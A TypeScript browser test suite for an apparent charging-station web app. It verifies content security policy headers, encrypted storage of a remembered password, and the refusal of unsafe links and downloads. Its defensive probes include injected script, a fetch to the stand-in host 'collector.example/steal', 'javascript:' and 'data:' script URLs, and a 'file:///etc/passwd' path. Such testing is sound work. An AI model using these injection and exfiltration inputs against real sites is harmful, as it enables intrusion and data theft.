/*
 * Drives the app in a real browser and checks what the browser enforces, stores and opens: the
 * policy sent with the page, what sign-in leaves behind, and links and files that leave the app.
 * Tests that need a page get their own from `phonePage`; the camera group launches a second
 * browser. Policy tests depend on order: `watchPolicy` comes before the page is opened, then steps
 * run by taps or through `window.__zv`, and `violations` is read last. `ready` waits for that
 * context, which the first test shows to be absent from a production build made into a temporary
 * directory.
 */
import { createHash } from 'node:crypto'
import { mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import type { Browser, Page } from 'playwright-core'
import { build } from 'vite'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { contentPolicy } from '../server/app'
import { builtScreens } from '../src/app/screens'
import { baseUrl, DEMO, launch, openAt, phonePage, signInDemo, standIn, top } from './harness'
import { DIST, startLive } from './live'
import { qrPng } from './qrPictures'

let browser: Browser
beforeAll(async () => {
  browser = await launch()
})
// The `?.` matters when `launch` fails: `browser` is then still undefined, and the launch error is
// the one reported.
afterAll(() => browser?.close())

/**
 * The same point as in the station details addresses below, so position and address agree.
 */
const HERE = { longitude: 113.65, latitude: 34.76 }

/**
 * What the tests put on the page's window: `__violations` is filled by `watchPolicy`, `__ran` is
 * set by script that must not run, and `__stay` is a mark that goes away with its document.
 */
type Probe = Window & { __violations: string[]; __ran?: boolean; __stay?: string }

/** Records every policy violation the page reports, whether or not the console shows it. */
async function watchPolicy(page: Page) {
  // An init script runs in a new document before the page's own scripts, so refusals during
  // loading are caught too. It has no effect on a document already loaded, hence the call before
  // the page is opened. A full load starts a new, empty list.
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as Probe).__violations = seen
    // An entry is the directive, a space, then what was blocked: a refused inline script reads
    // `script-src-elem inline`.
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    )
  })
}
/**
 * Without `watchPolicy` this gives undefined, not an empty list, so a test that forgot to watch
 * fails its `toEqual([])`.
 */
const violations = (page: Page) => page.evaluate(() => (window as unknown as Probe).__violations)

async function ready(page: Page, address = '') {
  await openAt(page, address)
  // Later steps use `window.__zv!` unchecked and would throw if they ran before the app had set
  // it.
  await page.waitForFunction(() => Boolean(window.__zv))
}

/**
 * Splits a policy into its directives: `default-src 'self'; object-src 'none'` gives `default-src`
 * with the list `'self'` and `object-src` with the list `'none'`. The quotes stay part of the
 * values. The empty piece after a trailing semicolon splits to one empty name, which the filter
 * drops.
 */
function directives(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([name, ...values]) => [name, values]),
  )
}

describe('the app context', () => {
  it('is handed to the page by the observable build only, never by the production build', async () => {
    const out = mkdtempSync(join(tmpdir(), 'zv-production-'))
    // The server is given the directory while it is still empty; the build below fills it before
    // the page asks for anything.
    const live = await startLive(undefined, out)
    try {
      await build({ mode: 'production', logLevel: 'warn', build: { outDir: out, emptyOutDir: true } })
      const scripts = readdirSync(join(out, 'assets')).filter((f) => f.endsWith('.js'))
      for (const f of scripts) expect(readFileSync(join(out, 'assets', f), 'utf8'), f).not.toContain('__zv')

      const { page } = await phonePage(browser)
      await page.goto(live.url + '/#/')
      // The home must be drawn before the look at `__zv`: on a page still loading, its absence
      // would prove nothing.
      await page.locator('section[data-path="pages/index/index"]').waitFor()
      expect(await page.evaluate(() => 'window' in globalThis && '__zv' in window)).toBe(false)
      // The counterpart: the same page finds `__zv` on the observable build, so the name checked
      // for above is the one really used.
      await page.goto(baseUrl() + '/#/')
      await page.waitForFunction(() => Boolean(window.__zv))
    } finally {
      // Runs after a failed build or check as well, and closes the server before removing the
      // directory it serves.
      await live.close()
      rmSync(out, { recursive: true, force: true })
    }
  })
})

describe('content security policy', () => {
  it("every address of the app is served under the policy; the page's one inline script is the boot script, allowed by its hash", async () => {
    const html = readFileSync(join(DIST, 'index.html'), 'utf8')
    // Captures the attributes and the body of script elements. The lazy body stops at the first
    // closing tag, so two scripts would count as two and fail the next line.
    const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/gi)]
    expect(scripts).toHaveLength(1)
    const [, attrs, body] = scripts[0]
    // Compared whole, leading space included: an added `src` or any other attribute fails here.
    expect(attrs).toBe(' type="module" async')
    // The boot script itself: it loads the app's code, named from the root.
    expect(body).toMatch(/import\(`\/assets\/main-[\w-]+\.js`\)/)
    // The browser hashes the exact text between the tags, whitespace included, so the body must go
    // in untrimmed. One changed character gives another hash, and the script would be refused.
    const hash = `'sha256-${createHash('sha256').update(body).digest('base64')}'`
    // The expected header comes from the server's own function, but with a hash worked out here
    // from the built page. A server holding the hash of another build would not match.
    const policy = contentPolicy('', [hash])
    for (const path of ['/', '/index.html', '/pages/index/index']) {
      const res = await fetch(baseUrl() + path)
      expect(res.headers.get('content-security-policy'), path).toBe(policy)
      expect(res.headers.get('x-content-type-options'), path).toBe('nosniff')
      expect(await res.text()).toBe(html)
    }
    const d = directives(policy)
    // An exact list, so any added source fails. `'wasm-unsafe-eval'` lets WebAssembly compile
    // without allowing `eval` of strings.
    expect(d['script-src']).toEqual(["'self'", hash, "'wasm-unsafe-eval'"])
    // Looser than the check on `script-src`: these may name further sources, as long as `'self'`
    // is there and none of the loose ones is.
    for (const name of ['default-src', 'style-src', 'connect-src', 'img-src', 'font-src']) {
      expect(d[name], name).toContain("'self'")
      // Whole entries are compared, so `https:` here means the bare scheme as a source, not a
      // longer address that begins with it.
      for (const loose of ["'unsafe-inline'", "'unsafe-eval'", '*', 'http:', 'https:']) {
        expect(d[name], name).not.toContain(loose)
      }
    }
    for (const name of ['object-src', 'base-uri', 'form-action', 'frame-ancestors']) {
      expect(d[name], name).toEqual(["'none'"])
    }
    // Inline handlers, `javascript:` addresses, style blocks and style attributes would be refused
    // under this policy, so the page's markup must not rely on them.
    expect(html).not.toMatch(/\son[a-z]+\s*=|javascript:|<style|\sstyle\s*=/i)
  })

  it('the policy bites: injected script, inline style and outside addresses are all refused', async () => {
    const { page, outside } = await phonePage(browser)
    await watchPolicy(page)
    await ready(page)
    const result = await page.evaluate(async () => {
      const probe = window as unknown as Probe
      const script = document.createElement('script')
      script.textContent = 'window.__ran = true'
      // An inline script runs during the append if it is allowed, so `__ran` can be read
      // afterwards without waiting for it.
      document.head.appendChild(script)
      const style = document.createElement('style')
      style.textContent = 'body { background-color: rgb(255, 0, 0) }'
      document.head.appendChild(style)
      // Both outcomes become a value, because a rejection would end the whole evaluation before
      // the script and style results were returned.
      const fetched = await fetch('http://collector.example/steal').then(
        () => true,
        () => false,
      )
      return {
        ran: probe.__ran === true,
        fetched,
        red: getComputedStyle(document.body).backgroundColor === 'rgb(255, 0, 0)',
      }
    })
    expect(result).toEqual({ ran: false, fetched: false, red: false })
    const seen = await violations(page)
    // The browser reports injected elements under the finer `-elem` names, even where the policy
    // sets `script-src` or `style-src`. The trailing space in the match keeps a longer directive
    // name from counting.
    for (const directive of ['script-src-elem', 'style-src-elem', 'connect-src']) {
      expect(
        seen.some((v) => v.startsWith(directive + ' ')),
        directive,
      ).toBe(true)
    }
    // Refused before any request left.
    expect(outside).toEqual([])
  })

  it('the main roads run under it without a single violation', async () => {
    const { page, errors, outside } = await phonePage(browser, {
      geolocation: HERE,
      permissions: ['geolocation'],
    })
    await watchPolicy(page)
    // Set by an init script so that the value is in storage before the app's own code starts.
    await page.addInitScript(() => localStorage.setItem('zv:canGetAndroidLocation', 'true'))
    await signInDemo(page)

    // Home: adverts, the map with its pins, the station list with pictures.
    await openAt(page)
    const home = page.locator('section[data-path="pages/index/index"]')
    await home.locator('[data-test="ad-overlay"]').waitFor()
    // The tap lands near the overlay's top left corner; without a position it would go to the
    // centre.
    await home.locator('[data-test="ad-overlay"]').tap({ position: { x: 20, y: 20 } })
    await expect.poll(() => home.locator('[data-test="pin"]').count()).toBeGreaterThan(0)

    // Station details, with its pictures and prices.
    const station = standIn().db.stations[0]
    await page.evaluate(
      (id) =>
        window.__zv!.nav.open(
          `/pages/index/PileDetails/PileDetails?chargeStationId=${id}&longitude=113.65&latitude=34.76`,
        ),
      station.id,
    )
    await expect.poll(() => top(page).locator('[data-test="period"]').count()).toBeGreaterThan(0)

    // Server HTML in the rich-text view.
    await page.evaluate(() => window.__zv!.nav.open('/subPageA/pages/agreementPage/agreementPage?aType=A1'))
    await expect.poll(() => top(page).locator('[data-test="agreement-body"] h3').count()).toBeGreaterThan(0)

    // A picture decoded by the wasm reader.
    await page.evaluate(() => window.__zv!.nav.open('/pages/index/scan/scan'))
    // The wait is set up before the tap, since a chooser that opened before anyone listened would
    // be missed. It stays un-awaited until the tap is done.
    const chooser = page.waitForEvent('filechooser')
    await top(page).locator('[data-test="album"]').tap()
    await (await chooser).setFiles({ name: 'blank.png', mimeType: 'image/png', buffer: qrPng('') })
    // The toast says that recognition failed, which is the expected end of this attempt. Whether
    // the policy got in the way shows in the violations read at the end.
    await expect
      .poll(() => page.locator('.van-toast').getByText('识别失败').isVisible(), { timeout: 15_000 })
      .toBe(true)

    // The other tabs.
    for (const tab of ['pages/orderList/index', 'pages/activityList/activityList', 'pages/myInfo/index']) {
      await page.evaluate((t) => window.__zv!.nav.switchTab(t), tab)
      await expect.poll(() => page.locator(`section[data-path="${tab}"]`).isVisible()).toBe(true)
    }
    await expect.poll(() => top(page).locator('[data-test="my-nickname"]').innerText()).not.toBe('')

    expect(await violations(page)).toEqual([])
    expect(errors).toEqual([])
    expect(outside).toEqual([])
  })

  it('every screen loads its code and styles under it', async () => {
    const { page, outside } = await phonePage(browser)
    await watchPolicy(page)
    await signInDemo(page)
    await ready(page)
    const skipped = new Set(['pages/index/index', 'pages/login/login'])
    for (const { path } of builtScreens().filter((r) => !skipped.has(r.path))) {
      // A relaunch resolves once the screen's code and styles are in. A late reply of the screen
      // before may still move on from it (nothing is cancelled on close), so look at once.
      const landed = await page.evaluate(async (p) => {
        await window.__zv!.nav.relaunch('/' + p)
        return window.__zv!.nav.top()?.path
      }, path)
      expect(landed).toBe(path)
    }
    // Gives late work of the last screen time to be refused and recorded before the list is read.
    await page.waitForTimeout(300)
    expect(await violations(page)).toEqual([])
    expect(outside).toEqual([])
  })
})

describe('the camera under the policy', () => {
  let camera: Browser
  beforeAll(async () => {
    // The browser's own test pattern: a live picture with no code in it.
    camera = await launch(['--use-fake-device-for-media-stream'])
  })
  afterAll(() => camera?.close())

  // A `readyState` of 2 or more means a frame is there to show, and a width above 0 that its size
  // is known. A video element without a stream has 0 for both, so its mere presence does not pass.
  const playing = (page: Page, scope: string) =>
    page.locator(`${scope} video`).evaluate((v: HTMLVideoElement) => v.readyState >= 2 && v.videoWidth > 0)

  it('the in-screen and the full-screen scanners show the camera without a violation', async () => {
    const { page, errors, outside } = await phonePage(camera, { permissions: ['camera'] })
    await watchPolicy(page)
    await signInDemo(page)
    await openAt(page, 'pages/index/scan/scan')
    await expect.poll(() => playing(page, 'section:not(.covered)'), { timeout: 10_000 }).toBe(true)

    await page.evaluate(() => window.__zv!.nav.relaunch('/pages/index/scanTheCode/scanTheCode'))
    await top(page).locator('[data-test="scan"]').tap()
    await page.getByRole('button', { name: '去授权' }).tap()
    const scanner = '[data-test="system-scanner"]'
    await expect.poll(() => playing(page, scanner), { timeout: 10_000 }).toBe(true)
    await expect
      .poll(() =>
        page.locator(`${scanner} video`).evaluate((v: HTMLVideoElement) => getComputedStyle(v).objectFit),
      )
      .toBe('cover')
    await page.locator('[data-test="scanner-cancel"]').tap()
    await expect.poll(() => page.locator(scanner).count()).toBe(0)

    expect(await violations(page)).toEqual([])
    expect(errors).toEqual([])
    expect(outside).toEqual([])
  })
})

describe('secrets in the browser', () => {
  // A function because the body of `describe` runs while tests are collected; the address is asked
  // for when a test needs it.
  const HOME = () => `${baseUrl()}/#/pages/index/index`

  // The shipped build offers code sign-in only; its password form is the same screen with the
  // flag off, which the context of the running app is switched to here.
  async function passwordForm(page: Page) {
    await ready(page)
    await page.evaluate(() => {
      // Set before the relaunch, so the login screen is built with the flag already off. The
      // change lives in the page's memory and has to be made again after a reload.
      window.__zv!.config.noPassWordLogin = false
      return window.__zv!.nav.relaunch('/pages/login/login/login')
    })
    await expect.poll(() => top(page).getByPlaceholder('请输入密码').isVisible()).toBe(true)
  }

  it('after a password sign-in with "记住密码" the browser keeps the password sealed only, the token under `token` only, and logs neither', async () => {
    const { page, errors } = await phonePage(browser)
    const console: string[] = []
    // Attached before the form is opened, so whatever is logged from there through sign-in is
    // looked at below.
    page.on('console', (m) => console.push(m.text()))
    await passwordForm(page)
    await top(page).getByPlaceholder('请输手机号').fill(DEMO.phone)
    await top(page).getByPlaceholder('请输入密码').fill(DEMO.password)
    await top(page).locator('[data-test="remember"]').tap()
    await top(page).locator('[data-test="agreement"]').tap()
    await top(page).locator('[data-test="login"]').tap()
    // Storage is read after this: arrival at the home shows that the sign-in has gone through.
    await expect.poll(() => page.url()).toBe(HOME())
    await page.evaluate(() => window.__zv!.nav.switchTab('pages/myInfo/index'))
    await expect.poll(() => top(page).locator('[data-test="my-nickname"]').innerText()).not.toBe('')

    const stored = await page.evaluate(() => ({ ...localStorage }))
    const token = JSON.parse(stored['zv:token']) as string
    expect(token).toMatch(/^[0-9a-f]{48}$/)
    // The padding is cut so that the encoded text is also found inside a longer value: `abcd`
    // encodes to `YWJjZA==` and is searched for as `YWJjZA`.
    const b64 = Buffer.from(DEMO.password).toString('base64').replace(/=+$/, '')
    for (const [key, value] of Object.entries(stored)) {
      expect(value, key).not.toContain(DEMO.password)
      expect(value, key).not.toContain(b64)
      // The token is let through in its own entry and nowhere else.
      if (key !== 'zv:token') expect(value, key).not.toContain(token)
    }
    // Two base64 parts joined by a dot: the IV, then the sealed data.
    expect(stored['zv-sealed:upassword']).toMatch(/^[A-Za-z0-9+/]+=*\.[A-Za-z0-9+/]+=*$/)
    expect(stored['zv:uremember']).toBe('true')
    for (const line of console) {
      expect(line).not.toContain(DEMO.password)
      expect(line).not.toContain(token)
    }

    // IndexedDB holds only the key, and the key cannot be taken out of the browser.
    const key = await page.evaluate(async () => {
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        const r = indexedDB.open('zv-keys')
        r.onsuccess = () => resolve(r.result)
        r.onerror = () => reject(r.error)
      })
      const k = await new Promise<CryptoKey>((resolve) => {
        const r = db.transaction('keys').objectStore('keys').get('secure-store')
        r.onsuccess = () => resolve(r.result as CryptoKey)
      })
      // Web Crypto rejects the export of a non-extractable key. The error's name is returned as a
      // plain value, to be compared along with the key's properties.
      const exported = await crypto.subtle.exportKey('raw', k).then(
        () => 'exported',
        (e: Error) => e.name,
      )
      const algorithm = k.algorithm as AesKeyAlgorithm
      return { name: algorithm.name, length: algorithm.length, extractable: k.extractable, exported }
    })
    expect(key).toEqual({ name: 'AES-GCM', length: 256, extractable: false, exported: 'InvalidAccessError' })

    // The next visit opens it again and fills the form in.
    await page.reload()
    await passwordForm(page)
    await expect.poll(() => top(page).getByPlaceholder('请输入密码').inputValue()).toBe(DEMO.password)
    expect(await top(page).getByPlaceholder('请输手机号').inputValue()).toBe(DEMO.phone)
    expect(errors).toEqual([])
  })

  it('each seal is fresh, a changed byte opens to nothing, and another browser profile cannot open it', async () => {
    const a = await phonePage(browser)
    await ready(a.page)
    const seals = await a.page.evaluate(async () => {
      const secure = window.__zv!.secureStore
      // The same name and value are sealed twice, so any difference between the two texts comes
      // from the sealing itself.
      await secure.set('probe', 'same-value')
      const first = localStorage.getItem('zv-sealed:probe')!
      await secure.set('probe', 'same-value')
      const second = localStorage.getItem('zv-sealed:probe')!
      const [iv, data] = second.split('.')
      const bytes = Uint8Array.from(atob(data), (c) => c.charCodeAt(0))
      // Flips the lowest bit of the first byte, 0x41 to 0x40 for instance. AES-GCM authenticates
      // its data, so this is enough for the whole value to be rejected.
      bytes[0] ^= 1
      // Written straight to storage, since `secure.set` would make a new, valid seal.
      localStorage.setItem('zv-sealed:probe', iv + '.' + btoa(String.fromCharCode(...bytes)))
      const tampered = await secure.get('probe')
      // With the untouched seal back in place the value must open again, which shows that the
      // failed read did not spoil the key.
      localStorage.setItem('zv-sealed:probe', second)
      return { first, second, tampered, back: await secure.get('probe') }
    })
    expect(seals.first.split('.')[0]).not.toBe(seals.second.split('.')[0])
    expect(seals.first).not.toBe(seals.second)
    expect(seals.tampered).toBe('')
    expect(seals.back).toBe('same-value')

    // This page receives the sealed text but not the key, which stays in the first page's
    // IndexedDB.
    const b = await phonePage(browser)
    await ready(b.page)
    const elsewhere = await b.page.evaluate((sealed) => {
      localStorage.setItem('zv-sealed:probe', sealed)
      return window.__zv!.secureStore.get('probe')
    }, seals.second)
    expect(elsewhere).toBe('')
  })
})

describe('links that leave the app', () => {
  /** Marks the running app, so a later look can tell whether this very page is still there. */
  async function mark(page: Page): Promise<() => Promise<{ url: string; stay?: string }>> {
    // A property on the window survives a change of the hash but not a new document. That is why
    // the look returns the address too: together they show that neither has changed.
    await page.evaluate(() => ((window as unknown as Probe).__stay = 'here'))
    return () => page.evaluate(() => ({ url: location.href, stay: (window as unknown as Probe).__stay }))
  }

  it('a web address opens in a page of its own that cannot reach back; anything that would run here is refused', async () => {
    const { page, context } = await phonePage(browser)
    await ready(page)
    const here = page.url()
    const look = await mark(page)

    const popup = context.waitForEvent('page')
    // Not awaited yet, so the new page can be examined first; the result is checked further down.
    const opened = page.evaluate(
      (u) => window.__zv!.platform.urlOpener.open(u),
      baseUrl() + '/static/logo.svg',
    )
    const other = await popup
    await other.waitForLoadState()
    expect(await other.evaluate(() => window.opener)).toBeNull()
    expect(await opened).toBe(true)
    await other.close()

    const pages = context.pages().length
    // The second address has a leading space and capitals, so a plain check for a lower-case
    // prefix would miss it. A path within the app is refused here as well.
    for (const url of [
      'javascript:window.__ran=true',
      ' JAVASCRIPT:window.__ran=true',
      'data:text/html,<script>opener.__ran=true</script>',
      'blob:' + baseUrl() + '/0b1c',
      '/pages/login/login/login',
      'file:///etc/passwd',
    ]) {
      expect(await page.evaluate((u) => window.__zv!.platform.urlOpener.open(u), url), url).toBe(false)
    }
    expect(context.pages().length).toBe(pages)
    // Had one of them run, the flag would be set here, either directly or through `opener`.
    expect(await page.evaluate(() => (window as unknown as Probe).__ran)).toBeUndefined()
    expect(await look()).toEqual({ url: here, stay: 'here' })
  })

  it('"导航" hands the map app its link and the station details stay where they are', async () => {
    const { page, context } = await phonePage(browser)
    await ready(page)
    const station = standIn().db.stations[0]
    await page.evaluate(
      (id) =>
        window.__zv!.nav.open(
          `/pages/index/PileDetails/PileDetails?chargeStationId=${id}&longitude=113.65&latitude=34.76`,
        ),
      station.id,
    )
    await expect.poll(() => top(page).locator('[data-test="period"]').count()).toBeGreaterThan(0)
    const here = page.url()
    const look = await mark(page)
    await top(page).locator('[data-test="detail-nav"]').tap()
    await page.locator('.van-action-sheet').getByText('高德地图').tap()
    // No map app answers in a bare browser: the page stays visible, and says so.
    await expect
      .poll(() => page.getByText('本机未安装指定的地图应用').isVisible(), { timeout: 5000 })
      .toBe(true)
    expect(await look()).toEqual({ url: here, stay: 'here' })
    expect(context.pages()).toHaveLength(1)
  })

  it('a hotline number goes to the dialer and the hub stays where it is', async () => {
    const { page, context } = await phonePage(browser)
    await signInDemo(page)
    await ready(page, 'pages/myInfo/index')
    await top(page).locator('[data-test="service-客服热线"]').tap()
    const line = page.locator('[data-test="hotline-line"]').first()
    await line.waitFor()
    const here = page.url()
    const look = await mark(page)
    await line.tap()
    // A fixed wait, because the expected result is that nothing changes and there is no event to
    // wait for.
    await page.waitForTimeout(500)
    expect(await look()).toEqual({ url: here, stay: 'here' })
    expect(context.pages()).toHaveLength(1)
  })

  it('only a real PDF is kept, typed as one, and it opens in a page of its own', async () => {
    const { page, context } = await phonePage(browser)
    await ready(page)
    const pdf = '%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n'
    // Answered inside the browser, without the server. The name and the content disagree on
    // purpose: `page.pdf` is HTML sent as HTML, while `invoice.pdf` has the PDF bytes under a
    // general type.
    await page.route('**/files/fake/*', (route) =>
      route.fulfill({
        status: 200,
        contentType: route.request().url().endsWith('page.pdf') ? 'text/html' : 'application/octet-stream',
        body: route.request().url().endsWith('page.pdf') ? '<script>opener.__ran = true</script>' : pdf,
      }),
    )
    const files = await page.evaluate(async (base) => {
      const f = window.__zv!.platform.files
      return {
        page: await f.download(base + '/files/fake/page.pdf', 5000),
        script: await f.download('javascript:alert(1)', 5000),
        foreign: await f.openDocument(URL.createObjectURL(new Blob(['<b>x</b>'], { type: 'text/html' }))),
        local: await f.download(base + '/files/fake/invoice.pdf', 5000),
      }
    }, baseUrl())
    // The refused downloads give undefined instead of throwing, so all four attempts run and are
    // reported together.
    expect(files).toMatchObject({ page: undefined, script: undefined, foreign: false })
    expect(files.local).toMatch(/^blob:/)

    const viewer = context.waitForEvent('page')
    expect(await page.evaluate((u) => window.__zv!.platform.files.openDocument(u!), files.local)).toBe(true)
    const opened = await viewer
    expect(opened.url()).toBe(files.local)
    // Sent as a mere octet stream, it still opens as a PDF: never as a page of this origin.
    expect(await opened.evaluate(() => document.contentType)).toBe('application/pdf')
    expect(await opened.evaluate(() => window.opener)).toBeNull()
    expect(await page.evaluate(() => (window as unknown as Probe).__ran)).toBeUndefined()
  })
})
